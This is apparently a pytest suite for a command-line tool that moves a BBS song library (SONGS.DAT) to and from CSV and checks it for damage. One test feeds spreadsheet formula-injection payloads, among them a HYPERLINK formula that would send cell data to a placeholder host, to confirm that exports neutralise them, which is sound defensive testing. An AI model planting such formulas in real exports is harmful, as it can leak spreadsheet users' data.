# SPDX-License-Identifier: MIT
"""Songs in bulk from the command line: export to CSV, import from it, and
the check of SONGS.DAT, as a sysop moving a library between boards uses
them."""

import shutil
import subprocess

import pytest

from conftest import WINDOWS, program, song_file_bytes, song_record, songs_in
from test_full_disk import fill

HEADER = "number,level,title,clue,lyrics\r\n"


def melodata(*args, cwd, stdin=None):
    return subprocess.run([program("melodata"), *args], cwd=cwd, input=stdin, capture_output=True,
                          start_new_session=True, timeout=60)


def test_export_gives_utf8_csv_with_the_texts_unscrambled(tmp_path):
    data = (b"R" + bytes(400) + song_record("2", "Café, Noël", 1, clue='Says "hi"', lyrics="Ça va")
            + song_record("5", "Plain", 2, clue="two\nlines", lyrics=""))
    (tmp_path / "SONGS.DAT").write_bytes(data)
    result = melodata("--export", "-", cwd=tmp_path)
    assert result.returncode == 0, result.stderr
    # A control byte comes out as the glyph the PC screen shows for it.
    assert result.stdout.decode("utf-8") == (HEADER + '1,2,"Café, Noël","Says ""hi""",Ça va\r\n'
                                             + "2,5,Plain,two◙lines,\r\n")
    assert melodata("--export", "songs.csv", cwd=tmp_path).returncode == 0
    assert (tmp_path / "songs.csv").read_bytes() == result.stdout
    assert (tmp_path / "SONGS.DAT").read_bytes() == data


def test_a_round_trip_gives_the_same_song_file(tmp_path):
    titles = [("1", "Greensleeves"), ("3", "Frère Jacques"), ("5", "Ode, to \"Joy\""), ("2", ""),
              ("4", "Byte 127 \x7f and a smiley \x01")]
    original = tmp_path / "old"
    original.mkdir()
    (original / "SONGS.DAT").write_bytes(song_file_bytes(titles))
    assert melodata("--export", str(tmp_path / "songs.csv"), cwd=original).returncode == 0
    board = tmp_path / "new"
    board.mkdir()
    result = melodata("--import", str(tmp_path / "songs.csv"), cwd=board)
    assert result.returncode == 0, result.stderr
    assert result.stdout == b"melodata: 5 songs added to SONGS.DAT, numbered 1 to 5\n"
    assert (board / "SONGS.DAT").read_bytes() == (original / "SONGS.DAT").read_bytes()
    assert not (board / "SONGS.BAK").exists()  # there was no library to keep


def test_the_spreadsheet_round_trip_replaces_the_library_and_keeps_the_one_before(tmp_path):
    original = song_file_bytes([("1", "Greensleeves"), ("3", "Frère Jacques"), ("2", "Ode")])
    (tmp_path / "SONGS.DAT").write_bytes(original)
    (tmp_path / "SONGS.DAT").chmod(0o640)
    assert melodata("--export", "songs.csv", cwd=tmp_path).returncode == 0
    # Imported again by mistake: the songs follow on, and the check says so.
    result = melodata("--import", "songs.csv", cwd=tmp_path)
    assert result.stdout == (b"melodata: 3 songs added to SONGS.DAT, numbered 4 to 6; the library before is "
                             b"kept as SONGS.BAK\n")
    assert (tmp_path / "SONGS.BAK").read_bytes() == original
    if not WINDOWS:  # a copy of the library tells no more, to no one else
        assert (tmp_path / "SONGS.BAK").stat().st_mode & 0o777 == 0o640
    doubled = (tmp_path / "SONGS.DAT").read_bytes()
    assert [s[2] for s in songs_in(doubled)] == list(range(1, 7))
    check = melodata("--check", cwd=tmp_path)
    assert check.returncode == 1
    assert check.stdout.decode().splitlines() == [
        "SONGS.DAT: record 4: the same title and clue as song 1",
        "SONGS.DAT: record 5: the same title and clue as song 2",
        "SONGS.DAT: record 6: the same title and clue as song 3",
        "SONGS.DAT: 6 songs, 3 problems"]
    # With --replace the spreadsheet's songs are the library, numbered from 1.
    result = melodata("--import", "songs.csv", "--replace", cwd=tmp_path)
    assert result.returncode == 0, result.stderr
    assert result.stdout == (b"melodata: SONGS.DAT now holds 3 songs, numbered 1 to 3, in place of the 6 it held; the "
                             b"library before is kept as SONGS.BAK\n")
    assert (tmp_path / "SONGS.DAT").read_bytes() == original
    if not WINDOWS:
        assert (tmp_path / "SONGS.DAT").stat().st_mode & 0o777 == 0o640
    assert (tmp_path / "SONGS.BAK").read_bytes() == doubled
    assert sorted(p.name for p in tmp_path.iterdir()) == ["SONGS.BAK", "SONGS.DAT", "songs.csv"]
    assert melodata("--check", cwd=tmp_path).returncode == 0


@pytest.mark.parametrize("what,damage", [
    ("a header that is not R", lambda d: b"Q" + d[1:]),
    ("a part of a record at the end", lambda d: d + b"xyz"),
])
def test_replace_mends_a_damaged_library_and_keeps_it_whole(tmp_path, what, damage):
    damaged = damage(song_file_bytes([("1", "A"), ("2", "B")]))
    (tmp_path / "SONGS.DAT").write_bytes(damaged)
    assert melodata("--check", cwd=tmp_path).returncode == 1
    result = melodata("--import", "-", "--replace", cwd=tmp_path, stdin=(HEADER + "7,2,New,clue,la\r\n").encode())
    assert result.returncode == 0, result.stderr
    assert (tmp_path / "SONGS.DAT").read_bytes() == song_file_bytes([("2", "New")])[:-401] + song_record(
        "2", "New", 1, clue="clue", lyrics="la")
    assert (tmp_path / "SONGS.BAK").read_bytes() == damaged
    assert melodata("--check", cwd=tmp_path).returncode == 0


def test_replace_makes_a_missing_library_and_refuses_what_cannot_fit(tmp_path):
    result = melodata("--import", "-", "--replace", cwd=tmp_path, stdin=(HEADER + "7,2,New,clue,la\r\n").encode())
    assert result.stdout == b"melodata: SONGS.DAT now holds 1 song, number 1\n"
    assert songs_in((tmp_path / "SONGS.DAT").read_bytes()) == [("2", "New", 1)]
    assert not (tmp_path / "SONGS.BAK").exists()
    before = (tmp_path / "SONGS.DAT").read_bytes()
    rows = "1,2,t,c,l\r\n" * 32767
    result = melodata("--import", "-", "--replace", cwd=tmp_path, stdin=(HEADER + rows).encode())
    assert result.returncode == 2
    assert result.stderr.decode().splitlines() == [
        "melodata: the standard input: 32767 songs, more than the 32766 song numbers go to",
        "melodata: nothing was imported; SONGS.DAT is as it was"]
    assert (tmp_path / "SONGS.DAT").read_bytes() == before
    assert not (tmp_path / "SONGS.BAK").exists()


BAD_ROWS = [
    ("a level out of range", "1,6,Title,clue,lyrics\n", "line 3: the level is \"6\", not 1 to 5"),
    ("a long title", "1,1," + "t" * 76 + ",clue,lyrics\n", "line 3: the title has 76 characters, more than its 75"),
    ("a character code page 437 lacks", "1,1,Euro €,clue,lyrics\n",
     "line 3: the title has a character code page 437 does not have (U+20AC)"),
    ("too few fields", "1,1,Title\n", "line 3: 3 fields where the header has 5"),
    ("a stray quote", '1,1,Ti"tle,clue,lyrics\n', "line 3: a quote inside a field that does not start with one"),
    ("an embedded NUL", "1,1,Ti\0tle,clue,lyrics\n", "line 3: a NUL byte"),
    ("a quoted field left open", '1,1,"Title,clue,lyrics\n', "line 3: a quoted field is not closed"),
    ("a row of 100 000 columns", "1," * 100000 + "\n", "line 3: more than 16 fields in the row"),
    ("a 10 MB field", "1,1," + "x" * 10_000_000 + ",clue,lyrics\n", "line 3: a field of more than 4096 bytes"),
]


@pytest.mark.parametrize("what,row,told", BAD_ROWS, ids=[case[0] for case in BAD_ROWS])
def test_a_bad_row_imports_nothing_and_says_where(tmp_path, what, row, told):
    before = song_file_bytes([("1", "Kept")])
    (tmp_path / "SONGS.DAT").write_bytes(before)
    (tmp_path / "in.csv").write_bytes((HEADER + "9,2,Good song,clue,lyrics\r\n" + row).encode("utf-8"))
    result = melodata("--import", "in.csv", cwd=tmp_path)
    assert result.returncode == 2
    lines = result.stderr.decode().splitlines()
    assert lines[0] == f"melodata: in.csv {told}"
    assert lines[-1] == "melodata: nothing was imported; SONGS.DAT is as it was"
    assert (tmp_path / "SONGS.DAT").read_bytes() == before


def test_import_takes_a_byte_order_mark_lf_line_ends_and_columns_in_any_order(tmp_path):
    text = "\ufefftitle,lyrics,level,clue\n\"Two\nlines\",la,4,c\n\nLast,,1,\n"
    result = melodata("--import", "-", cwd=tmp_path, stdin=text.encode("utf-8"))
    assert result.returncode == 2  # a line end is no character of a title
    assert result.stderr.decode().splitlines()[0] == (
        "melodata: the standard input: line 2: the title has a control character (U+000A, a line end or tab?)")
    text = text.replace('"Two\nlines"', "Two")
    result = melodata("--import", "-", cwd=tmp_path, stdin=text.encode("utf-8"))
    assert result.returncode == 0, result.stderr
    assert songs_in((tmp_path / "SONGS.DAT").read_bytes()) == [("4", "Two", 1), ("1", "Last", 2)]


def test_import_past_the_last_song_number_imports_nothing(tmp_path):
    before = song_file_bytes([("1", f"Song {i}") for i in range(1, 32760)])
    (tmp_path / "SONGS.DAT").write_bytes(before)
    rows = "".join(f"{i},2,New {i},clue,lyrics\r\n" for i in range(10))
    result = melodata("--import", "-", cwd=tmp_path, stdin=(HEADER + rows).encode())
    assert result.returncode == 2
    assert result.stderr.decode().splitlines() == [
        "melodata: the standard input: 10 songs would make SONGS.DAT hold 32769, more than the 32766 song "
        "numbers go to", "melodata: nothing was imported; SONGS.DAT is as it was"]
    assert (tmp_path / "SONGS.DAT").read_bytes() == before
    one = melodata("--import", "-", cwd=tmp_path, stdin=(HEADER + rows.splitlines()[0] + "\n").encode())
    assert one.stdout == (b"melodata: 1 song added to SONGS.DAT, as number 32760; the library before is kept "
                          b"as SONGS.BAK\n")


def test_import_on_a_full_disk_cuts_the_file_back(small_disk, tmp_path):
    before = song_file_bytes([("1", f"Song {i}") for i in range(1, 6)])
    (small_disk / "SONGS.DAT").write_bytes(before)
    rows = "".join(f"{i},2,New {i},clue,lyrics\r\n" for i in range(40))
    (tmp_path / "many.csv").write_text(HEADER + rows)
    # Room for the copy kept as SONGS.BAK, not for the songs.
    fill(small_disk, leave=9000)
    result = melodata("--import", str(tmp_path / "many.csv"), cwd=small_disk)
    assert result.returncode == 101
    assert result.stderr.decode().startswith("melodata: cannot write SONGS.DAT (")
    assert (small_disk / "SONGS.DAT").read_bytes() == before
    assert (small_disk / "SONGS.BAK").read_bytes() == before


DAMAGE = [
    ("clean", lambda d: d, []),
    ("a trailing part of a record", lambda d: d + b"xyz",
     ["SONGS.DAT: 1607 bytes: 4 whole records of 401 and 3 bytes more"]),
    ("a header that is not R", lambda d: b"Q" + d[1:], ['SONGS.DAT: record 0: the header\'s level is byte 81, not "R"']),
    ("a number out of place", lambda d: d[:401 * 2 + 399] + (7).to_bytes(2, "little") + d[401 * 3:],
     ["SONGS.DAT: record 2: song number 7, not 2"]),
    ("a length past its capacity", lambda d: d[:401 + 162] + bytes([90]) + d[401 + 163:],
     ["SONGS.DAT: record 1: the title's length 90 is past its capacity 75"]),
    ("a level outside 1 to 5", lambda d: d[:401 * 3] + b"9" + d[401 * 3 + 1:],
     ["SONGS.DAT: record 3: level byte 57 is not 1 to 5"]),
]


@pytest.mark.parametrize("what,damage,told", DAMAGE, ids=[case[0] for case in DAMAGE])
def test_check_tells_what_a_door_would_trip_on(tmp_path, what, damage, told):
    data = damage(song_file_bytes([("1", "A"), ("2", "B"), ("3", "C")]))
    (tmp_path / "SONGS.DAT").write_bytes(data)
    result = melodata("--check", cwd=tmp_path)
    lines = result.stdout.decode().splitlines()
    assert lines[:-1] == told
    assert lines[-1] == ("SONGS.DAT: 3 songs, nothing a door would trip on" if not told
                         else f"SONGS.DAT: 3 songs, {len(told)} problem")
    assert result.returncode == (1 if told else 0)
    assert (tmp_path / "SONGS.DAT").read_bytes() == data


@pytest.mark.parametrize("args,told", [
    (["--export"], "--export needs a file name (- for the standard output)"),
    (["--import", "a.csv", "b.csv"], "--import takes one file name (and --replace, --charset), not also 'b.csv'"),
    (["--import", "a.csv", "--replace", "b.csv"], "--import takes one file name (and --replace, --charset), not also 'b.csv'"),
    (["--check", "now"], "--check takes nothing more, not 'now'"),
])
def test_a_bulk_option_called_wrong_says_what_is_wrong(tmp_path, args, told):
    result = melodata(*args, cwd=tmp_path)
    assert result.returncode == 2
    assert result.stderr.decode().splitlines()[0] == "melodata: " + told
    assert list(tmp_path.iterdir()) == []


FORMULAS = ['=HYPERLINK("http://x.invalid/?"&A1,"click")', "+1+2", "-3+4", "@SUM(1+1)", "'=quoted already",
            "'plain"]


@pytest.mark.skipif(WINDOWS, reason="LibreOffice runs on this machine's side only")
def test_an_export_holds_no_formula_for_a_spreadsheet_and_comes_back_whole(tmp_path):
    library = song_file_bytes([("1", title) for title in FORMULAS])
    (tmp_path / "SONGS.DAT").write_bytes(library)
    assert melodata("--export", "songs.csv", cwd=tmp_path).returncode == 0
    csv = (tmp_path / "songs.csv").read_bytes().decode("utf-8")
    assert "\r\n1,1,\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\"," in csv
    assert "\r\n2,1,'+1+2," in csv and "\r\n5,1,''=quoted already," in csv and "\r\n6,1,'plain," in csv

    # LibreOffice opens it with every title as text, none as a formula.
    soffice = shutil.which("soffice") or shutil.which("libreoffice")
    if soffice is None:
        pytest.skip("LibreOffice is not installed (Debian's libreoffice-calc-nogui)")
    profile = tmp_path / "office-profile"
    converted = subprocess.run([soffice, f"-env:UserInstallation=file://{profile}", "--headless", "--norestore",
                                "--convert-to", "fods", "--infilter=CSV:44,34,76,1", "--outdir", str(tmp_path),
                                str(tmp_path / "songs.csv")], capture_output=True, text=True, timeout=180)
    assert converted.returncode == 0, converted.stderr
    sheet = (tmp_path / "songs.fods").read_text(encoding="utf-8")
    assert "table:formula" not in sheet
    assert "HYPERLINK" in sheet and "SUM(1+1)" in sheet

    # Imported again, the library is what it was, byte for byte.
    (tmp_path / "SONGS.DAT").unlink()
    assert melodata("--import", "songs.csv", cwd=tmp_path).returncode == 0
    assert (tmp_path / "SONGS.DAT").read_bytes() == library


def test_imports_at_once_wait_for_each_other_and_lose_no_song(tmp_path):
    (tmp_path / "SONGS.DAT").write_bytes(song_file_bytes([("1", "Old")]))
    runs = []
    for k in range(4):
        csv = tmp_path / f"part{k}.csv"
        csv.write_text("level,title,clue,lyrics\n" + "".join(f"2,Part {k} song {i},c,l\n" for i in range(40)))
        runs.append(subprocess.Popen([program("melodata"), "--import", str(csv)], cwd=tmp_path,
                                     stdout=subprocess.PIPE, stderr=subprocess.PIPE))
    for run in runs:
        _, err = run.communicate(timeout=60)
        assert run.returncode == 0, err
    songs = songs_in((tmp_path / "SONGS.DAT").read_bytes())
    assert [number for _, _, number in songs] == list(range(1, 162))
    assert sorted(title for _, title, _ in songs) == sorted(["Old"] + [f"Part {k} song {i}" for k in range(4)
                                                                       for i in range(40)])
    # Each import's songs came in together, in the order of its file.
    for k in range(4):
        numbers = [number for _, title, number in songs if title.startswith(f"Part {k} ")]
        assert numbers == list(range(numbers[0], numbers[0] + 40))
    assert sorted(p.name for p in tmp_path.iterdir() if p.suffix == ".tmp") == []


def _cp1252_letters_cp437_has():
    letters = []
    for byte in range(0x80, 0x100):
        try:
            letter = bytes([byte]).decode("cp1252")
            letter.encode("cp437")
        except UnicodeError:
            continue
        letters.append((byte, letter))
    return letters


def test_excels_windows_1252_csv_imports_with_its_charset_and_is_refused_once_without(tmp_path):
    letters = _cp1252_letters_cp437_has()
    assert len(letters) == 54  # accented letters, the pound and yen signs, the florin, NBSP ...
    # A title a row, 20 of those letters each, in Windows-1252 bytes.
    rows = [bytes(b for b, _ in letters[k:k + 20]) for k in range(0, len(letters), 20)]
    csv = b"level,title,clue,lyrics\r\n" + b"".join(b"1," + row + b",a clue,\r\n" for row in rows)
    (tmp_path / "excel.csv").write_bytes(csv)

    refused = melodata("--import", "excel.csv", cwd=tmp_path)
    assert refused.returncode == 2
    assert refused.stderr.decode().splitlines() == [
        'melodata: excel.csv line 2 and on: the file is not UTF-8 text; for Excel\'s "CSV (comma delimited)" of a '
        'Western Windows import it with --charset windows-1252, or save it in Excel as "CSV UTF-8 (comma delimited)"',
        "melodata: nothing was imported; SONGS.DAT is as it was"]
    assert not (tmp_path / "SONGS.DAT").exists()

    result = melodata("--import", "excel.csv", "--charset", "windows-1252", cwd=tmp_path)
    assert result.returncode == 0, result.stderr
    expected = ["".join(letter for _, letter in letters[k:k + 20]) for k in range(0, len(letters), 20)]
    assert [title for _, title, _ in songs_in((tmp_path / "SONGS.DAT").read_bytes())] == expected

    # A letter code page 437 does not have is told as such, at its line.
    (tmp_path / "euro.csv").write_bytes(b"level,title,clue,lyrics\r\n1,Price \x80,c,\r\n")
    euro = melodata("--import", "euro.csv", "--replace", "--charset", "CP1252", cwd=tmp_path)
    assert euro.returncode == 2
    assert euro.stderr.decode().splitlines()[0] == (
        "melodata: euro.csv line 2: the title has a character code page 437 does not have (U+20AC)")


def test_a_code_page_437_csv_imports_byte_for_byte(tmp_path):
    title = bytes(range(0x80, 0x80 + 75))
    (tmp_path / "dos.csv").write_bytes(b"level,title,clue,lyrics\r\n2," + title + b",c,l\r\n")
    result = melodata("--import", "dos.csv", "--charset", "cp437", cwd=tmp_path)
    assert result.returncode == 0, result.stderr
    assert songs_in((tmp_path / "SONGS.DAT").read_bytes()) == [("2", title.decode("cp437"), 1)]


@pytest.mark.parametrize("args,told", [
    (["--import", "a.csv", "--charset"], "--charset needs utf-8, windows-1252 or cp437"),
    (["--import", "a.csv", "--charset", "latin9"], "--charset takes utf-8, windows-1252 or cp437, not 'latin9'"),
    (["--import", "--charset", "cp437"], "--import needs a file name (- for the standard input)"),
    (["--import", "a.csv", "--charset", "cp437", "--charset", "cp437"],
     "--import takes one file name (and --replace, --charset), not also '--charset'"),
])
def test_a_charset_called_wrong_says_what_is_wrong(tmp_path, args, told):
    result = melodata(*args, cwd=tmp_path)
    assert result.returncode == 2
    assert result.stderr.decode().splitlines()[0] == "melodata: " + told
    assert list(tmp_path.iterdir()) == []


@pytest.mark.parametrize("songs,told", [(0, "0 songs"), (1, "1 song"), (2, "2 songs")])
def test_check_counts_in_words(tmp_path, songs, told):
    (tmp_path / "SONGS.DAT").write_bytes(song_file_bytes([("1", f"T{k}") for k in range(songs)]))
    result = melodata("--check", cwd=tmp_path)
    assert result.stdout.decode().splitlines()[-1] == f"SONGS.DAT: {told}, nothing a door would trip on"


def test_the_most_songs_go_into_an_empty_library_and_not_one_more(tmp_path):
    rows = "".join(f"{k},{k % 5 + 1},Song {k},clue {k},\r\n" for k in range(1, 32767))
    result = melodata("--import", "-", cwd=tmp_path, stdin=(HEADER + rows).encode())
    assert result.returncode == 0, result.stderr
    assert result.stdout == b"melodata: 32766 songs added to SONGS.DAT, numbered 1 to 32766\n"
    data = (tmp_path / "SONGS.DAT").read_bytes()
    assert len(data) == 401 * 32767
    assert songs_in(data)[-1] == ("2", "Song 32766", 32766)
    check = melodata("--check", cwd=tmp_path)
    assert (check.returncode, check.stdout.decode().splitlines()[-1]) == (
        0, "SONGS.DAT: 32766 songs, nothing a door would trip on")
    one_more = melodata("--import", "-", cwd=tmp_path, stdin=(HEADER + "1,1,One more,c,\r\n").encode())
    assert one_more.returncode == 2
    assert one_more.stderr.decode().splitlines()[0] == (
        "melodata: the standard input: 1 song would make SONGS.DAT hold 32767, more than the 32766 song numbers go to")
    assert (tmp_path / "SONGS.DAT").read_bytes() == data


def test_past_the_first_fifty_faults_the_rest_are_counted(tmp_path):
    result = melodata("--import", "-", cwd=tmp_path, stdin=(HEADER + "1,9,t,c,l\r\n" * 60).encode())
    lines = result.stderr.decode().splitlines()
    assert result.returncode == 2 and len(lines) == 52
    assert lines[49] == 'melodata: the standard input: line 51: the level is "9", not 1 to 5'
    assert lines[50] == "melodata: the standard input: 10 more faults"
